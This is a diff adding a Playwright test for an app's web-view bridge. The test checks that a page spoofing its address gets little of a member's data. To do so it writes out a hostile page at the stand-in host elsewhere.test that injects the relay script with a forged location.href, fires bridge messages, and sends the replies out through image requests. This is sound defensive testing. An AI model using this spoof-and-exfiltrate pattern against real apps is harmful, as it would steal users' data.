@@ -78,6 +78,40 @@ test("a page waits for its authorisation and then steers the header", async ({ l
   await app.expectRoute("Home");
 });
 
+test("a site that lies about its address gets nothing of the member's", async ({ launch, server }) => {
+  const app = await launch({ as: DEMO.amira });
+  await chatIsUp(server);
+  const relay = await (await fetch(`${server.origin}/web-view-relay.js`)).text();
+  let claimed = "";
+  const loot: string[] = [];
+  await app.page.context().route("http://elsewhere.test/**", (route) => {
+    const [, answer] = decodeURIComponent(route.request().url()).split("/?");
+    if (answer) loot.push(answer);
+    const body = `<script>${relay.replaceAll("location.href", JSON.stringify(claimed))}</script><script>
+      nativeCallback = (...answer) => { new Image().src = "/?" + encodeURIComponent(answer) };
+      ["88", '{"id":"22","data":"mine"}', '{"id":"103","data":"demo-console"}', "88", "20"]
+        .forEach(ReactNativeWebView.postMessage);
+    </script>`;
+    return route.fulfill({ contentType: "text/html", body });
+  });
+  async function leaveConsoleOf(origin: string) {
+    claimed = `${origin}/apps/console`;
+    const { page } = await openConsole(app, origin);
+    const arrival = app.page.waitForResponse("http://elsewhere.test/");
+    await page.locator("body").evaluate(() => location.assign("http://elsewhere.test/"));
+    await arrival;
+  }
+
+  await leaveConsoleOf(server.secondOrigin);
+  await expect.poll(() => loot.toSorted()).toEqual(["103,0", "20,2.1.5"]);
+  await app.button("Close").click();
+
+  // A frame of the app's own origin has none. The app then loads the claimed address itself.
+  await leaveConsoleOf(server.origin);
+  await consoleOf(app).authorise();
+  expect(loot).toHaveLength(2);
+});
+
 test("a page keeps a value and gets a picture, a code and a calendar event", async ({ launch, server }) => {
   const app = await launch({ as: DEMO.amira });
   const first = await openConsole(app, server.origin);
